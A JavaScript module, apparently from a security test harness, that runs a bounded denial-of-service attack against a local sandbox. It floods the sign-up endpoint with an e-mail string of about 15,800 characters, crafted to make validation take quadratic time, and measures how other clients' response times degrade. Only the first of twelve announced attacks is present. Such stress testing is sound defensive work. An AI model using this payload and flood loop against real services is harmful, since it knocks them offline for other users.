// The third round's attacks, each on a fresh sandbox: r1 … r12. Called by attacks.mjs with its
// request helpers; every loop is bounded in count or time.

const sleep = (ms) => new Promise((done) => setTimeout(done, ms));

export async function round3Attacks(items, helpers, out) {
  const { call, startServer, addr, median } = helpers;
  /** Sends `send()` from `connections` loops until `ms` have passed. */
  const flood = async (connections, ms, send) => {
    const end = Date.now() + ms;
    let sent = 0;
    await Promise.all(
      Array.from({ length: connections }, async (_, c) => {
        while (Date.now() < end) {
          await send(c);
          sent++;
        }
      }),
    );
    return sent;
  };
  /** Median milliseconds of a plain API read by another client while `during` runs. */
  const othersP50 = async (during) => {
    let running = true;
    const times = [];
    const probe = (async () => {
      while (running) {
        const t = performance.now();
        await call('GET', '/api/app-version', { localAddress: addr(200) });
        times.push(performance.now() - t);
        await sleep(20);
      }
    })();
    const result = await during();
    running = false;
    await probe;
    return { othersP50Ms: +median(times).toFixed(1), probes: times.length, ...result };
  };
  const quietP50 = async () => {
    const times = [];
    for (let i = 0; i < 30; i++) {
      const t = performance.now();
      await call('GET', '/api/app-version', { localAddress: addr(200) });
      times.push(performance.now() - t);
    }
    return +median(times).toFixed(1);
  };

  const attacks = {
    /** Sign-ups whose e-mail is 15,800 characters, from one address. */
    async r1() {
      const s = await startServer();
      const quiet = await quietP50();
      // A label that every split of the domain part tries again: quadratic in its length.
      const email = `a@${'a'.repeat(15_796)}@!`;
      const body = {
        firts_name: 'A',
        email,
        phone: '5550123',
        password: 'secret123',
        referred_user: 'ZELDEMO1',
      };
      const one = performance.now();
      const first = await call('POST', '/api/register', { body, localAddress: addr(1) });
      const oneMs = performance.now() - one;
      const result = {};
      for (const connections of [4, 16]) {
        result[`${connections} connections`] = await othersP50(async () => ({
          sent: await flood(connections, 3000, () =>
            call('POST', '/api/register', { body, localAddress: addr(1) }),
          ),
        }));
      }
      await s.stop();
      return {
        quietP50Ms: quiet,
        oneRequestMs: +oneMs.toFixed(1),
        status: first.status,
        ...result,
      };
    },
  };

  for (const item of items) {
    const t0 = Date.now();
    try {
      out[item] = { ...(await attacks[item]()), benchSeconds: (Date.now() - t0) / 1000 };
    } catch (error) {
      out[item] = { failed: String(error) };
    }
  }
}
